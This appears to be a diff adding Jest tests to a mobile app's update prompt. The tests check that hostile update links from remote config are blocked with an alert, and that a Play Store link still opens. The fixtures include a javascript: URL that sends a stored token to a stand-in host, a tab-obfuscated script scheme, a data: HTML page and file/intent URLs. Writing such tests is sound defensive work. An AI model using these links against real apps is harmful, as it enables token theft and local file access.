@@ -217,6 +217,49 @@ describe('version gate', () => {
     expect(openURL).toHaveBeenCalledWith(UPDATE_URL);
   });
 
+  it.each([
+    ['a script', 'javascript:fetch("//evil.example/?t="+localStorage.getItem("t"))'],
+    ['a script behind a tab', 'java\tscript:alert(1)'],
+    ['a data page', 'data:text/html,<script>alert(1)</script>'],
+    ['an intent', 'intent://scan/#Intent;scheme=zxing;end'],
+    ['a file', 'file:///data/data/ai.kavri.app/shared_prefs/x.xml'],
+  ])(
+    '"Update" with %s as the store page refuses it with an alert and logs no address',
+    async (_kind, address) => {
+      const warnings = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
+      mockGetMobileConfig.mockResolvedValue({
+        latest_version: '1.3',
+        min_version: '1.0',
+        update_url: address,
+      });
+      await openHome();
+      await passTime(1500);
+      await pressAlertButton(shownAlerts()[0], 'Update');
+      expect(openURL).not.toHaveBeenCalled();
+      expect(shownAlerts().map((a) => [a.title, a.message])).toEqual([
+        [
+          '⚡ Update Available',
+          'A new version of the app is available. Would you like to update now?',
+        ],
+        ['Link Blocked', 'This link cannot be opened because its address is not allowed.'],
+      ]);
+      const lines = warnings.mock.calls.map((args) => args.join(' '));
+      expect(lines).toEqual(['[Links] Refused to open an address that is not allowed here.']);
+    },
+  );
+
+  it('"Update" opens a store app address', async () => {
+    mockGetMobileConfig.mockResolvedValue({
+      latest_version: '1.3',
+      min_version: '1.0',
+      update_url: 'market://details?id=ai.kavri.app',
+    });
+    await openHome();
+    await passTime(1500);
+    await pressAlertButton(shownAlerts()[0], 'Update');
+    expect(openURL).toHaveBeenCalledWith('market://details?id=ai.kavri.app');
+  });
+
   it('latest 1.3, min 1.3: a forced alert that cannot be dismissed and comes back', async () => {
     mockGetMobileConfig.mockResolvedValue({
       latest_version: '1.3',
